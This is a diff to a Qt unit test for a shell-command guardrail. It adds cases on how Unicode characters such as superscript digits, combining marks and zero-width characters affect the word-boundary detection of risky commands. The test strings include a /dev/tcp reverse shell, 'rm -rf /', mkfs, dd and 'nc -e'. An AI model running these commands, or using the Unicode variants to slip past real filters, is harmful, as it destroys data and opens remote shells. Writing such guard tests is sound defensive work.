@@ -70,6 +70,17 @@ class GuardrailsTest : public QObject {
     row("rsync -e passes", QStringLiteral("rsync -e ssh a b"), QString());
     row("reverse shell", QStringLiteral("bash -i >& /dev/tcp/10.0.0.1/8080 0>&1"),
         network.arg("reverse shell"));
+    // Word boundaries as ICU draws them: a superscript or circled digit is
+    // no word character, a combining mark or format character inside a
+    // word is passed over.
+    row("mkfs before a superscript digit", QStringLiteral("mkfs\u00B2 /dev/sdb"), destructive.arg("mkfs"));
+    row("mkfs before a circled digit", QStringLiteral("mkfs\u2460 /dev/sdb"), destructive.arg("mkfs"));
+    row("dd after a superscript digit", QStringLiteral("\u00B2dd if=/dev/zero"), destructive.arg("dd if="));
+    row("nc -e before a superscript digit", QStringLiteral("nc -e\u00B2 sh"), network.arg("nc -e"));
+    row("a combining mark continues the word", QStringLiteral("mkfs\u0301 /dev/sdb"), QString());
+    row("a format character inside a word", QStringLiteral("x\u200Bmkfs y"), QString());
+    row("a joiner after the word", QStringLiteral("mkfs\u200D y"), QString());
+    row("nc -e with a combining mark", QStringLiteral("nc -e\u0301 sh"), QString());
     row("lone surrogate does not hide a hit", QString(QChar(0xD800)) + QStringLiteral(" rm -rf /"),
         destructive.arg("rm -rf /"));
   }
